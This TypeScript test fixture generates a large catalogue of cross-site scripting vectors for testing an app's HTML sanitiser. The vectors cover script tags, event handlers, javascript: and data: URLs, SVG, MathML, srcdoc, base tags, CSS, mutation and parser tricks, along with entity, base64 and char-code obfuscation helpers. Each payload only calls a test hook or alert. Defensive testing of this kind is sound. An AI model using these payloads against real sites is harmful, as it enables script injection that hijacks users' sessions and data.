/**
 * Hostile HTML as a backend under someone else's control could send it. Every vector, when it
 * runs, calls `__xss(id)` (a binding the browser tests install in every frame) or opens a native
 * dialog with `alert(id)`, so a test only has to watch for either.
 */
export interface XssVector {
  readonly id: number;
  readonly family: XssFamily;
  readonly html: string;
}

export type XssFamily =
  | 'script'
  | 'handler'
  | 'url'
  | 'svg'
  | 'mathml'
  | 'srcdoc'
  | 'frame'
  | 'base'
  | 'css'
  | 'mutation'
  | 'parser';

type Make = (js: string) => string;

const base64 = (text: string): string => Buffer.from(text, 'utf8').toString('base64');
const decimalEntities = (text: string): string =>
  Array.from(text, (char) => `&#${char.charCodeAt(0)};`).join('');
const hexEntities = (text: string): string =>
  Array.from(text, (char) => `&#x${char.charCodeAt(0).toString(16)};`).join('');
const charCodes = (text: string): string =>
  `String.fromCharCode(${Array.from(text, (char) => char.charCodeAt(0)).join(',')})`;
const jsEscapes = (text: string): string =>
  Array.from(text, (char) => `\\u${char.charCodeAt(0).toString(16).padStart(4, '0')}`).join('');
const percent = (text: string): string =>
  encodeURIComponent(text).replace(/\(/g, '%28').replace(/\)/g, '%29');

/** One of the two video hosts whose frames the app keeps. */
const videoHost = 'https://www.youtube.com/embed/dQw4w9WgXcQ';

const scriptTags: Make[] = [
  (js) => `<script>${js}</script>`,
  (js) => `<SCRIPT>${js}</SCRIPT>`,
  (js) => `<ScRiPt>${js}</sCrIpT>`,
  (js) => `<script type="text/javascript">${js}</script>`,
  (js) => `<script type="module">${js}</script>`,
  (js) => `<script/x>${js}</script>`,
  (js) => `<script\n>${js}</script\n>`,
  (js) => `<script\t>${js}</script>`,
  (js) => `<script>${js}//`,
  (js) => `<<script>${js}//<</script>`,
  (js) => `<scr<script>ipt>${js}</scr</script>ipt>`,
  (js) => `<script src="data:text/javascript,${percent(js)}"></script>`,
  (js) => `<script src="data:,${percent(js)}"></script>`,
  (js) => `<script src="data:text/javascript;base64,${base64(js)}"></script>`,
  (js) => `<script async src="data:text/javascript,${percent(js)}"></script>`,
  (js) => `<script defer src=data:,${percent(js)}></script>`,
  (js) => `<script>eval(atob('${base64(js)}'))</script>`,
  (js) => `<script>eval(${charCodes(js)})</script>`,
  (js) => `<script>${jsEscapes('__xss')}(${js.replace(/\D/g, '')})</script>`,
  (js) => `<script>setTimeout('${js}')</script>`,
  (js) => `<script>new Function('${js}')()</script>`,
  (js) => `<p>hola</p><script>${js}</script><p>adiós</p>`,
  (js) => `<div><span><script>${js}</script></span></div>`,
  (js) => `<template><script>${js}</script></template>`,
  (js) => `<table><tr><td><script>${js}</script></td></tr></table>`,
  (js) => `<svg><script>${js}</script></svg>`,
  (js) => `<svg><script href="data:,${percent(js)}"></script></svg>`,
  (js) => `<svg><script xlink:href="data:,${percent(js)}"></script></svg>`,
  (js) => `<math><script>${js}</script></math>`,
  (js) => `<script>/*</script><img src=x onerror=${js}>*/</script>`,
  (js) => `<script\x00>${js}</script>`,
  (js) => `<script language="javascript">${js}</script>`,
];

const eventHandlers: Make[] = [
  (js) => `<img src=x onerror=${js}>`,
  (js) => `<img src="x" onerror="${js}">`,
  (js) => `<IMG SRC=x ONERROR=${js}>`,
  (js) => `<img src=x oNeRrOr=${js}>`,
  (js) => `<img/src=x/onerror=${js}>`,
  (js) => `<img src=x\nonerror=${js}>`,
  (js) => `<img src=x\tonerror=${js}>`,
  (js) => `<img src=x\x0conerror=${js}>`,
  (js) => `<img src=x onerror\n=\n${js}>`,
  (js) => `<img src=x onerror='${js}'>`,
  (js) => `<img src=\`x\` onerror=${js}>`,
  (js) => `<img src=x onerror="${decimalEntities(js)}">`,
  (js) => `<img src=x onerror="${hexEntities(js)}">`,
  (js) => `<img src=x onerror=eval(atob('${base64(js)}'))>`,
  (js) => `<img src=x onerror=eval(${charCodes(js)})>`,
  (js) => `<img src=x onerror="${jsEscapes('__xss')}(${js.replace(/\D/g, '')})">`,
  (js) => `<img src=x:x onerror=${js} alt="">`,
  (js) => `<img src onerror=${js}>`,
  (js) => `<img srcset=",,,,x" onerror=${js}>`,
  (js) => `<img src=x onload=${js} onerror=${js}>`,
  (js) => `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload=${js}>`,
  (js) => `<p><img src=x onerror=${js}>una foto</p>`,
  (js) => `<body onload=${js}>`,
  (js) => `<body/onload=${js}>`,
  (js) => `<body onpageshow=${js}>`,
  (js) => `<svg onload=${js}>`,
  (js) => `<svg/onload=${js}>`,
  (js) => `<input autofocus onfocus=${js}>`,
  (js) => `<select autofocus onfocus=${js}></select>`,
  (js) => `<textarea autofocus onfocus=${js}></textarea>`,
  (js) => `<button autofocus onfocus=${js}>ok</button>`,
  (js) => `<a href="#" autofocus onfocus=${js} tabindex=1>a</a>`,
  (js) => `<div contenteditable autofocus onfocus=${js}>x</div>`,
  (js) => `<details open ontoggle=${js}><summary>x</summary></details>`,
  (js) => `<video src=x onerror=${js}></video>`,
  (js) => `<video><source src=x onerror=${js}></video>`,
  (js) => `<audio src=x onerror=${js}></audio>`,
  (js) => `<video poster=x onerror=${js} src=x></video>`,
  (js) => `<input type=image src=x onerror=${js}>`,
  (js) => `<object data=x onerror=${js}></object>`,
  (js) => `<embed src=x onerror=${js}>`,
  (js) => `<iframe onload=${js}></iframe>`,
  (js) => `<iframe src="${videoHost}" onload=${js}></iframe>`,
  (js) => `<marquee onstart=${js}>x</marquee>`,
  (js) => `<link rel=stylesheet href="data:text/css,a{}" onload=${js}>`,
  (js) => `<style onload=${js}></style>`,
  (js) => `<frameset onload=${js}></frameset>`,
  (js) =>
    `<style>@keyframes k{from{opacity:0}}</style><p style="animation:k 1ms" onanimationstart=${js}>x</p>`,
  (js) => `<style>@keyframes k{}</style><b style="animation-name:k" onanimationend=${js}>x</b>`,
  (js) => `<p style="transition:color 1ms" ontransitionrun=${js}>x</p>`,
  (js) => `<a onmouseover=${js} href="#">pasa por aquí</a>`,
  (js) => `<b onclick=${js}>toca</b>`,
  (js) => `<p onpointerenter=${js}>x</p>`,
  (js) => `<a name="x" target="_self" onclick=${js} href="#x">ancla</a>`,
  (js) => `<table background=x onerror=${js}><tr><td>x</td></tr></table>`,
  (js) => `<td onmouseover=${js}>celda</td>`,
  (js) => `<img src=x onerror="window['__x'+'ss'](${js.replace(/\D/g, '')})">`,
  (js) => `<img src=x onerror=top['__xss'](${js.replace(/\D/g, '')})>`,
  (js) => `<img src=x onerror=${js.replace('(', '`').replace(')', '`')}>`,
  (js) => `<img src=x onerror=";${js};">`,
  (js) => `<img src=x onerror="javascript:${js}">`,
];

const urls: Make[] = [
  (js) => `<a href="javascript:${js}">enlace</a>`,
  (js) => `<a href="JaVaScRiPt:${js}">enlace</a>`,
  (js) => `<a href=" javascript:${js}">enlace</a>`,
  (js) => `<a href="\x01javascript:${js}">enlace</a>`,
  (js) => `<a href="jav&#x09;ascript:${js}">enlace</a>`,
  (js) => `<a href="jav&#x0A;ascript:${js}">enlace</a>`,
  (js) => `<a href="java\tscript:${js}">enlace</a>`,
  (js) => `<a href="javascript&colon;${js}">enlace</a>`,
  (js) => `<a href="javascript&#58;${js}">enlace</a>`,
  (js) => `<a href="${decimalEntities('javascript:')}${js}">enlace</a>`,
  (js) =>
    `<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${js}">enlace</a>`,
  (js) => `<a href="javascript://%0a${percent(js)}">enlace</a>`,
  (js) => `<a href="javascript:void(0)" onclick="${js}">enlace</a>`,
  (js) => `<a target="_blank" href="javascript:${js}">nueva ventana</a>`,
  (js) => `<a href="data:text/html,<script>${js}</script>">datos</a>`,
  (js) => `<a href="data:text/html;base64,${base64(`<script>${js}</script>`)}">datos</a>`,
  (js) => `<a href="vbscript:${js}">vb</a>`,
  (js) => `<iframe src="javascript:${js}"></iframe>`,
  (js) => `<iframe src="javascript:${js}//${videoHost}"></iframe>`,
  (js) => `<iframe src="data:text/html,<script>${js}</script>"></iframe>`,
  (js) => `<iframe src="data:text/html;base64,${base64(`<script>${js}</script>`)}"></iframe>`,
  (js) => `<embed src="javascript:${js}">`,
  (js) =>
    `<embed src="data:image/svg+xml;base64,${base64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${js}"/>`)}">`,
  (js) => `<object data="javascript:${js}"></object>`,
  (js) => `<object data="data:text/html,<script>${js}</script>"></object>`,
  (js) =>
    `<object type="text/html" data="data:text/html;base64,${base64(`<img src=x onerror=${js}>`)}"></object>`,
  (js) => `<form action="javascript:${js}"><button>enviar</button></form>`,
  (js) => `<form><button formaction="javascript:${js}">enviar</button></form>`,
  (js) => `<isindex action="javascript:${js}" type=image>`,
  (js) => `<meta http-equiv="refresh" content="0;url=javascript:${js}">`,
  (js) => `<meta http-equiv="refresh" content="0;url=data:text/html,<script>${js}</script>">`,
  (js) => `<img src="javascript:${js}">`,
  (js) => `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${js}'/>">`,
  (js) => `<a href="javascript:${js}"><img src="x"></a>`,
  (js) => `<h3><a href="javascript:${js}">título</a></h3>`,
  (js) => `<table><tr><td><a href="javascript:${js}">celda</a></td></tr></table>`,
];

const svg: Make[] = [
  (js) => `<svg><g onload=${js}></g></svg>`,
  (js) => `<svg><image href=x onerror=${js}></image></svg>`,
  (js) => `<svg><image xlink:href=x onerror=${js}></image></svg>`,
  (js) => `<svg><animate onbegin=${js} attributeName=x dur=1ms></animate></svg>`,
  (js) => `<svg><set onbegin=${js} attributeName=x to=1></set></svg>`,
  (js) =>
    `<svg><animate attributeName=href values="javascript:${js}"/><a id=y><text x=10 y=20>x</text></a></svg>`,
  (js) =>
    `<svg><a><animate attributeName=href values="javascript:${js}"/><text x=20 y=20>toca</text></a></svg>`,
  (js) => `<svg><set attributeName=onmouseover to=${js}></set></svg>`,
  (js) => `<svg><a xlink:href="javascript:${js}"><text x=20 y=20>toca</text></a></svg>`,
  (js) => `<svg><a href="javascript:${js}"><circle r=40></circle></a></svg>`,
  (js) => `<svg><foreignObject><img src=x onerror=${js}></foreignObject></svg>`,
  (js) => `<svg><foreignObject><iframe srcdoc="<script>${js}</script>"></iframe></foreignObject></svg>`,
  (js) =>
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${js}'/></svg>#x"></use></svg>`,
  (js) => `<svg><title><img src=x onerror=${js}></title></svg>`,
  (js) => `<svg><desc><img src=x onerror=${js}></desc></svg>`,
  (js) => `<svg><style><img src=x onerror=${js}></style></svg>`,
  (js) => `<svg><style>&lt;img src=x onerror=${js}&gt;</style></svg>`,
  (js) => `<svg></p><style><a id="</style><img src=x onerror=${js}>">`,
  (js) => `<svg><p><style><img src=x onerror=${js}></style></p></svg>`,
  (js) => `<svg><![CDATA[><image xlink:href="]]><img src=x onerror=${js}>">]]></svg>`,
  (js) => `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${js}</handler></svg>`,
  (js) => `<svg><discard onbegin=${js}></discard></svg>`,
  (js) => `<svg><feImage href="javascript:${js}"></feImage></svg>`,
  (js) => `<svg><script type="text/ecmascript">${js}</script></svg>`,
  (js) => `<svg xmlns="http://www.w3.org/2000/svg"><circle r="1" onload="${js}"/></svg>`,
  (js) => `<svg><desc><svg><style><img src=x onerror=${js}></style></svg></desc></svg>`,
  (js) => `<svg><textarea><img src=x onerror=${js}></textarea></svg>`,
  (js) => `<svg><noscript><img src=x onerror=${js}></noscript></svg>`,
];

const mathml: Make[] = [
  (js) => `<math><mi xlink:href="javascript:${js}">x</mi></math>`,
  (js) => `<math href="javascript:${js}"><mi>x</mi></math>`,
  (js) =>
    `<math><maction actiontype="statusline" xlink:href="javascript:${js}">x<mtext>y</mtext></maction></math>`,
  (js) =>
    `<math><mtext><table><mglyph><style><img src=x onerror=${js}></style></mglyph></table></mtext></math>`,
  (js) =>
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=${js}&gt;">`,
  (js) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${js}>`,
  (js) =>
    `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${js} src>">`,
  (js) => `<math><annotation-xml encoding="text/html"><img src=x onerror=${js}></annotation-xml></math>`,
  (js) =>
    `<math><annotation-xml encoding="application/xhtml+xml"><style><img src=x onerror=${js}></style></annotation-xml></math>`,
  (js) => `<math><mtext><h1><a><img src=x onerror=${js}></a></h1></mtext></math>`,
  (js) => `<math><style><img src=x onerror=${js}></style></math>`,
  (js) =>
    `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${js} src=1>"></path></textarea></mtext></svg></mglyph></mi></math>`,
  (js) =>
    `<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><style><a title="</style><img src='#' onerror='${js}'>">`,
  (js) =>
    `<math><semantics><annotation-xml encoding="text/html"><iframe srcdoc="<script>${js}</script>"></iframe></annotation-xml></semantics></math>`,
  (js) => `<math><a xlink:href="javascript:${js}">x</a></math>`,
  (js) => `<math><mtext><img src=x onerror=${js}></mtext></math>`,
];

const srcdoc: Make[] = [
  (js) => `<iframe srcdoc="<script>${js}</script>"></iframe>`,
  (js) => `<iframe SRCDOC="<img src=x onerror=${js}>"></iframe>`,
  (js) => `<iframe srcdoc="&lt;script&gt;${js}&lt;/script&gt;"></iframe>`,
  (js) => `<iframe srcdoc="${hexEntities(`<script>${js}</script>`)}"></iframe>`,
  (js) => `<iframe srcdoc="<iframe srcdoc='<script>${js}</script>'></iframe>"></iframe>`,
  (js) => `<iframe src="${videoHost}" srcdoc="<script>${js}</script>"></iframe>`,
  (js) => `<iframe srcdoc="<svg onload=${js}>" src="${videoHost}"></iframe>`,
  (js) => `<iframe srcdoc="<base href=javascript:/a/-${js}///><a href=x>x</a>"></iframe>`,
  (js) => `<p><iframe srcdoc="<script>${js}</script>"></iframe>texto</p>`,
  (js) => `<iframe srcdoc="<meta http-equiv=refresh content='0;url=javascript:${js}'>"></iframe>`,
];

const frames: Make[] = [
  (js) => `<iframe src="https://www.youtube.com.evil.test/embed/x" onload=${js}></iframe>`,
  (js) => `<iframe src="https://evil.test/?www.youtube.com" onload=${js}></iframe>`,
  (js) => `<iframe src="//www.youtube.com@evil.test/" onload=${js}></iframe>`,
  (js) => `<iframe src="data:text/html,<script>${js}</script>#www.youtube.com"></iframe>`,
  (js) => `<iframe src="javascript:${js}/*https://player.vimeo.com/video/1*/"></iframe>`,
  (js) => `<iframe src="${videoHost}" name="x"></iframe><a target=x href="javascript:${js}">x</a>`,
  (js) =>
    `<iframe src="https://player.vimeo.com/video/1" sandbox="allow-scripts" srcdoc="<script>${js}</script>"></iframe>`,
  (js) => `<iframe src="${videoHost}"><script>${js}</script></iframe>`,
  (js) => `<iframe src="${videoHost}"></iframe><img src=x onerror=${js}>`,
  (js) => `<frame src="javascript:${js}">`,
];

const baseTags: Make[] = [
  (js) => `<base href="javascript:/a/-${js}///"><a href="x">relativo</a>`,
  (js) => `<base href="javascript:${js}//"><img src="x">`,
  (js) => `<base href="data:text/html,<script>${js}</script>/"><a href="x">x</a>`,
  (js) => `<base target="_top"><a href="javascript:${js}">x</a>`,
  (js) => `<BASE HREF="javascript:${js}//"><iframe src="x"></iframe>`,
  (js) => `<base href="//evil.test/"><script src="x.js" onerror=${js}></script>`,
  (js) => `<p><base href="javascript:/-${js}//">texto</p><a href="a">a</a>`,
];

const css: Make[] = [
  (js) => `<p style="width:expression(${js})">x</p>`,
  (js) => `<p style="x:expr/**/ession(${js})">x</p>`,
  (js) => `<p style="x:\\65xpression(${js})">x</p>`,
  (js) => `<p style="background-image:url(javascript:${js})">x</p>`,
  (js) => `<p style="background:url('javascript:${js}')">x</p>`,
  (js) => `<p style="behavior:url(x.htc);-moz-binding:url(javascript:${js})">x</p>`,
  (js) => `<style>body{background:url("javascript:${js}")}</style>`,
  (js) => `<style>@import "javascript:${js}";</style>`,
  (js) => `<style>@import 'data:,*%7bx:expression(${js})%7D';</style>`,
  (js) => `<style>*{x:expression(${js})}</style>`,
  (js) => `<style>li{list-style-image:url("javascript:${js}")}</style><ul><li>x</li></ul>`,
  (js) => `<link rel=stylesheet href="javascript:${js}">`,
  (js) => `<link rel=stylesheet href="data:text/css,*{x:expression(${js})}">`,
  (js) => `<style>a{color:red}</style><img src=x onerror=${js}>`,
  (js) => `<style></style><style><img src=x onerror=${js}></style>`,
  (js) => `<div style="position:fixed;inset:0" onmouseover=${js}></div>`,
];

const mutation: Make[] = [
  (js) => `<noscript><p title="</noscript><img src=x onerror=${js}>"></noscript>`,
  (js) => `<noembed><img title="</noembed><img src=x onerror=${js}>"></noembed>`,
  (js) => `<noframes><img title="</noframes><img src=x onerror=${js}>"></noframes>`,
  (js) => `<iframe><img title="</iframe><img src=x onerror=${js}>"></iframe>`,
  (js) => `<textarea><img title="</textarea><img src=x onerror=${js}>"></textarea>`,
  (js) => `<title><img title="</title><img src=x onerror=${js}>"></title>`,
  (js) => `<style><img title="</style><img src=x onerror=${js}>"></style>`,
  (js) => `<xmp><img title="</xmp><img src=x onerror=${js}>"></xmp>`,
  (js) => `<xmp><img src=x onerror=${js}></xmp>`,
  (js) => `<listing>&lt;img src=x onerror=${js}&gt;</listing>`,
  (js) => `<plaintext><img src=x onerror=${js}>`,
  (js) => `<!--><img src=x onerror=${js}>-->`,
  (js) => `<!-- --!><img src=x onerror=${js}>-->`,
  (js) => `<!--[if]><img src=x onerror=${js}><![endif]-->`,
  (js) => `<a title="<!--"></a><img src=x onerror=${js}>-->`,
  (js) => `<?xml><img src=x onerror=${js}>?>`,
  (js) => `<![CDATA[><img src=x onerror=${js}>]]>`,
  (js) => `<a title="&lt;/a&gt;&lt;img src=x onerror=${js}&gt;">x</a>`,
  (js) => `<a title="&lt;img src=x onerror=${js}&gt;">x</a>`,
  (js) => `&lt;img src=x onerror=${js}&gt;`,
  (js) => `&amp;lt;script&amp;gt;${js}&amp;lt;/script&amp;gt;`,
  (js) => `<table><a><tr><td><img src=x onerror=${js}></td></tr></a></table>`,
  (js) => `<table><img src=x onerror=${js}><tr><td>x</td></tr></table>`,
  (js) => `<table><tr><td>x</td></tr><style><img src=x onerror=${js}></style></table>`,
  (js) => `<select><template><img src=x onerror=${js}></template></select>`,
  (js) => `<select><style></select><img src=x onerror=${js}></style></select>`,
  (js) => `<template><img src=x onerror=${js}></template>`,
  (js) => `<template><style></template><img src=x onerror=${js}></style>`,
  (js) => `<p><svg><style><img src=x onerror=${js}></style></svg></p>`,
  (js) => `<p id="</p><img src=x onerror=${js}>">x</p>`,
  (js) => `<a href="#</a><img src=x onerror=${js}>">x</a>`,
  (js) => `<img alt="<img src=x onerror=${js}>">`,
  (js) => `<img src="x\` \`<script>${js}</script>\`\`">`,
  (js) => `<b><p><i></b><img src=x onerror=${js}></i></p>`,
  (js) => `<h3><h4><img src=x onerror=${js}></h3></h4>`,
  (js) => `<li><ul><li><img src=x onerror=${js}></ul></li>`,
  (js) => `<code><img src=x onerror=${js}></code>`,
  (js) => `<p><code>&lt;script&gt;${js}&lt;/script&gt;</code></p>`,
  (js) => `<div id=x></div><keygen autofocus onfocus=${js}>`,
  (js) => `<form id=x><input name=attributes><img src=x onerror=${js}></form>`,
  (js) => `<form><input name=nodeName><img src=x onerror=${js}></form>`,
  (js) => `<img name=getElementById><img src=x onerror=${js}>`,
];

const parserTricks: Make[] = [
  (js) => `<img src=x onerror=${js}`,
  (js) => `<img src=x onerror=${js}//`,
  (js) => `<<img src=x onerror=${js}>`,
  (js) => `<img """><script>${js}</script>">`,
  (js) => `<img src="x" ="" onerror=${js}>`,
  (js) => `<img src=x onerror="${js}"/ >`,
  (js) => `<img/ src=x onerror=${js}>`,
  (js) => `<img src=x%00 onerror=${js}>`,
  (js) => `<img src=x onerror\x00=${js}>`,
  (js) => `<im\x00g src=x onerror=${js}>`,
  (js) => `<img src=x onerror=${js} <p>`,
  (js) => `<img src="x:${js}" onerror=eval(src)>`,
  (js) => `\ufeff<img src=x onerror=${js}>`,
  (js) => `\uff1cimg src=x onerror=${js}\uff1e`,
  (js) => `<img src=x one\u200brror=${js}><img src=x onerror=${js}>`,
  (js) => `<%00script>${js}</script>`,
  (js) => `<applet code="javascript:${js}"></applet>`,
  (js) => `<portal src="javascript:${js}"></portal>`,
  (js) => `<dialog open onclose=${js}><form method=dialog><button autofocus>x</button></form></dialog>`,
  (js) => `<input onblur=${js} autofocus><input autofocus>`,
  (js) => `<video><track default src=x onerror=${js}></video>`,
  (js) => `<picture><source srcset=x><img src=x onerror=${js}></picture>`,
  (js) => `<p>Estimados estudiantes:</p><p>Revisen <a href="javascript:${js}">este enlace</a>.</p>`,
  (js) => `<p>Saludos <img src="https://www.youtube.com/x.png" onerror="${js}"> cordiales</p>`,
  (js) => `<div><p>Tarea&nbsp;1<img src=x onerror=${js}></p></div>`,
];

const families: ReadonlyArray<readonly [XssFamily, Make[]]> = [
  ['script', scriptTags],
  ['handler', eventHandlers],
  ['url', urls],
  ['svg', svg],
  ['mathml', mathml],
  ['srcdoc', srcdoc],
  ['frame', frames],
  ['base', baseTags],
  ['css', css],
  ['mutation', mutation],
  ['parser', parserTricks],
];

/** The call a vector makes once it runs; every third one opens a native dialog instead. */
function payload(id: number): string {
  return id % 3 === 0 ? `alert(${id})` : `__xss(${id})`;
}

export const xssCorpus: readonly XssVector[] = families
  .flatMap(([family, makers]) => makers.map((make) => ({ family, make })))
  .map(({ family, make }, index) => {
    const id = index + 1;
    return { id, family, html: make(payload(id)) };
  });

/**
 * Vectors that fit into an HTTP reason phrase (printable Latin-1 and tabs only), for the text that
 * the expired-session alert quotes from the reply's status line.
 */
export const statusLineCorpus: readonly XssVector[] = xssCorpus.filter((vector) =>
  /^[\t\x20-\x7e\x80-\xff]*$/.test(vector.html),
);
